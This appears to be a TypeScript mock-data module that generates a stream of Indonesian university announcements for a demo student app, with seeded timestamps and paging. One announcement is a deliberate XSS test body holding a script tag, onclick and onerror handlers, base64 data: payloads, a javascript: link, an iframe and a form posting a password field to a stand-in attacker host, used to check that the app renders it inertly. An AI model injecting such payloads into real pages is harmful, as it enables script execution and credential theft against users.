/**
 * The university's announcements, newest first. Every account reads the same
 * stream; an account sees only its newest N of it.
 */
import type { DemoContext } from './context';
import {
  addDays,
  dateKey,
  localDateTime,
  shiftTerm,
  termLabel,
  termOf,
  utcDateTimeMillis,
} from './dates';
import { seeded } from './random';

/**
 * Tmt and Tanggal carry the same instant, the first in local time and the second in UTC. Tst is
 * the end of validity and is missing on announcements without one.
 */
export interface PengumumanJson {
  Pengumuman: string;
  Tmt: string;
  Tst?: string;
  Id: number;
  Tanggal: string;
  Judul: string;
}

/**
 * Builds title and body from the label of the announcement's own term, the label of the term after
 * it, and n, the round through the template list, counted from 1.
 */
type Template = (term: string, next: string, n: number) => { judul: string; html: string };

/**
 * Position in the stream picks the template, so order and length matter: inserting or moving one
 * changes which text stands under which id. Templates that use n vary by round; in the first round
 * n is 1, which yields scholarship wave 2 and graduation stage II.
 */
const TEMPLATES: Template[] = [
  (term) => ({
    judul: `Jadwal Ujian Akhir Semester ${term}`,
    html:
      `<p>Diberitahukan kepada seluruh mahasiswa bahwa <strong>Ujian Akhir Semester ${term}</strong> akan dilaksanakan sesuai jadwal pada aplikasi.</p>` +
      `<p>Hal-hal yang perlu diperhatikan:</p><ul><li>Hadir 15 menit sebelum ujian dimulai.</li><li>Membawa <strong>Kartu Tanda Mahasiswa</strong>.</li><li>Berpakaian rapi dan sopan.</li></ul>` +
      `<p>Informasi lengkap dapat dilihat di <a href="https://akademik.zuv.ac.id/ujian">laman akademik</a>.</p>`,
  }),
  (term, next) => ({
    judul: `Pembayaran SPP Semester ${next}`,
    html:
      `<p>Pembayaran SPP semester ${next} dibuka mulai minggu depan. Batas akhir pembayaran tercantum pada <strong>Kalender Akademik</strong>.</p>` +
      `<ol><li>Masuk ke portal pembayaran.</li><li>Pilih tagihan semester berjalan.</li><li>Bayar melalui bank mitra atau virtual account.</li></ol>` +
      `<p>Cara pembayaran selengkapnya: <a href="@origin/portal-spp">Portal Pembayaran SPP ZUV</a>.</p>`,
  }),
  (_term, _next, n) => ({
    judul: `Beasiswa Prestasi Akademik Gelombang ${(n % 3) + 1}`,
    html:
      `<p>Direktorat Kemahasiswaan membuka pendaftaran <strong>Beasiswa Prestasi Akademik</strong>.</p>` +
      `<p><strong>Persyaratan:</strong></p><ul><li>IPK minimal 3,25.</li><li>Aktif dalam kegiatan kemahasiswaan.</li><li>Tidak sedang menerima beasiswa lain.</li></ul>` +
      `<p>Pendaftaran melalui <a href="https://beasiswa.zuv.ac.id">beasiswa.zuv.ac.id</a>.</p>`,
  }),
  (term) => ({
    judul: `Pengisian Kuesioner Evaluasi Dosen ${term}`,
    html:
      `<p>Mahasiswa diwajibkan mengisi <strong>kuesioner evaluasi dosen</strong> untuk setiap mata kuliah semester ${term}.</p>` +
      `<p>Kuesioner dapat diisi melalui aplikasi akademik sebelum melihat nilai akhir.</p>`,
  }),
  () => ({
    judul: 'Pemeliharaan Sistem Informasi Akademik',
    html:
      `<p>Sehubungan dengan pemeliharaan server, layanan sistem informasi akademik <strong>tidak dapat diakses</strong> pada Sabtu pukul 22.00 hingga Minggu pukul 04.00 WIB.</p>` +
      `<p>Mohon maaf atas ketidaknyamanannya.</p>`,
  }),
  (_term, _next, n) => ({
    judul: `Kuliah Umum: Kecerdasan Artifisial untuk Pertanian Berkelanjutan #${n}`,
    html:
      `<p>Mahasiswa diundang mengikuti kuliah umum bersama pembicara dari industri.</p>` +
      `<ul><li><strong>Tempat:</strong> Auditorium Cendekia</li><li><strong>Waktu:</strong> 09.00 - 12.00 WIB</li></ul>` +
      `<p>Daftar melalui <a href="https://acara.zuv.ac.id/kuliah-umum">tautan pendaftaran</a>. Kuota terbatas.</p>`,
  }),
  (term) => ({
    judul: `Batas Pengunduran Mata Kuliah ${term}`,
    html:
      `<p>Batas akhir pengunduran mata kuliah semester ${term} adalah akhir pekan ini.</p>` +
      `<p>Pengunduran dilakukan melalui <strong>dosen pembimbing akademik</strong> masing-masing.</p>`,
  }),
  () => ({
    judul: 'Layanan Konseling Mahasiswa',
    html:
      `<p>Unit Layanan Konseling membuka sesi konsultasi <strong>gratis</strong> setiap hari kerja.</p>` +
      `<ol><li>Buat janji melalui surel konseling@zuv.ac.id.</li><li>Datang ke Gedung Student Center lantai 2.</li></ol>`,
  }),
  (_term, _next, n) => ({
    judul: `Wisuda Tahap ${['I', 'II', 'III', 'IV'][n % 4]}`,
    html:
      `<p>Pendaftaran wisuda dibuka bagi mahasiswa yang telah dinyatakan lulus.</p>` +
      `<p>Informasi persyaratan dan jadwal gladi bersih: <a href="https://wisuda.zuv.ac.id">wisuda.zuv.ac.id</a>.</p>`,
  }),
  () => ({
    judul: 'Pendaftaran Asuransi Kesehatan Mahasiswa',
    html:
      `<p>Seluruh mahasiswa aktif terdaftar dalam <strong>asuransi kesehatan mahasiswa</strong>.</p>` +
      `<ul><li>Berlaku di klinik kampus.</li><li>Berlaku di rumah sakit rekanan.</li></ul>`,
  }),
];

/**
 * Ids count down from here by position, so position 3 has id 89997 and a higher id means a newer
 * announcement. The separate test announcements use ids from 99001 up, which keeps the two ranges
 * apart.
 */
const NEWEST_ID = 90_000;

/**
 * One announcement in the stream carries a body written to attack the page
 * that shows it: a script, event handlers, javascript: and data: addresses, a
 * frame and a form. The app must show its plain text and run or open nothing.
 */
export const HOSTILE_POSITION = 10;
/**
 * pengumumanList copies this markup into the answer unchanged, so displaying it properly is left
 * to the app. The script, the two event handlers and the javascript: link would each write their
 * own name to window.__diretas, which tells a test exactly which of them ran.
 */
const HOSTILE: { judul: string; html: string } = {
  judul: 'Uji Keamanan Tampilan Pengumuman',
  html:
    `<p>Pengumuman ini memuat kode yang tidak boleh dijalankan oleh aplikasi.</p>` +
    `<script>window.__diretas = 'script'; alert('script');</script>` +
    `<p onclick="window.__diretas = 'onclick'">Paragraf dengan onclick.</p>` +
    `<img src="x" onerror="window.__diretas = 'onerror'; alert('onerror')">` +
    `<img src="data:image/svg+xml;base64,PHN2ZyB4bWxucz0iaHR0cDovL3d3dy53My5vcmcvMjAwMC9zdmciIG9ubG9hZD0iYWxlcnQoMSkiLz4=">` +
    `<p><a href="javascript:window.__diretas = 'javascript'; alert('javascript')">Tautan javascript</a></p>` +
    `<p><a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgnZGF0YScpPC9zY3JpcHQ+">Tautan data</a></p>` +
    `<iframe src="https://penyerang.example/bingkai"></iframe>` +
    `<form action="https://penyerang.example/kirim" method="post"><input name="sandi" value="rahasia"><button>Kirim</button></form>` +
    `<p>Akhir pengumuman uji.</p>`,
};

/**
 * Builds the stream from newest to oldest on every call. Nothing in an item depends on count, so
 * on the same day a shorter list is exactly the beginning of a longer one.
 */
export function pengumumanList(context: DemoContext): PengumumanJson[] {
  const count = context.student.announcements;
  const term = termOf(context.today);
  // Seeding by date makes repeated calls on one day give the same times. Each item takes two draws
  // in a fixed order; an extra draw anywhere in the loop would shift the times of all older items.
  const random = seeded(`pengumuman:${dateKey(context.today)}`);
  const list: PengumumanJson[] = [];
  // The newest was posted last night; times depend on the date only, so pages stay put all day.
  let moment = new Date(context.today.getTime() - 3 * 3_600_000);
  for (let k = 0; k < count; k += 1) {
    // Older announcements belong to older terms.
    const ownTerm = shiftTerm(term, -Math.floor(k / 25));
    // Positions 0 to 24 belong to the current term, 25 to 49 to the one before, and so on. The
    // next term is counted from the announcement's own term, not from today's.
    const { GanjilGenap, TahunAkademik } = termLabel(ownTerm);
    const nextLabel = termLabel(shiftTerm(ownTerm, 1));
    // Position 23 uses template 3 in round 3. The special announcement takes the place of template
    // 0 in round 2 and pushes nothing back, so the positions after it keep their usual templates.
    // Zero-based position 10 means an account needs at least 11 announcements to see it.
    const { judul, html } =
      k === HOSTILE_POSITION
        ? HOSTILE
        : TEMPLATES[k % TEMPLATES.length](
            `${GanjilGenap} ${TahunAkademik}`,
            `${nextLabel.GanjilGenap} ${nextLabel.TahunAkademik}`,
            Math.floor(k / TEMPLATES.length) + 1,
          );
    const published = new Date(moment);
    const item: PengumumanJson = {
      Pengumuman: html,
      Tmt: localDateTime(published),
      Id: NEWEST_ID - k,
      Tanggal: utcDateTimeMillis(published),
      Judul: judul,
    };
    // Every fifth announcement, at positions 4, 9, 14 and so on, has no end date; the others end
    // 30 days after publication.
    if (k % 5 !== 4) item.Tst = localDateTime(addDays(published, 30));
    list.push(item);
    // Each step goes back at least 8 hours, which keeps the list in descending order of time
    // without sorting.
    moment = new Date(
      moment.getTime() - random.int(8, 60) * 3_600_000 - random.int(0, 59) * 60_000,
    );
  }
  return list;
}

/**
 * Pages count from 1 and perPage must be positive. With 23 announcements and 10 per page there are
 * 3 pages, and page 3 slices from 20 to 30 and returns the last 3. A page past the end has empty
 * data, and an empty list reports 0 pages.
 */
export function pengumumanPage(context: DemoContext, page: number, perPage: number) {
  // The list is rebuilt for each page; the pages fit together because the same day yields the same
  // list.
  const all = pengumumanList(context);
  return {
    page,
    totalPages: Math.ceil(all.length / perPage),
    data: all.slice((page - 1) * perPage, page * perPage),
  };
}
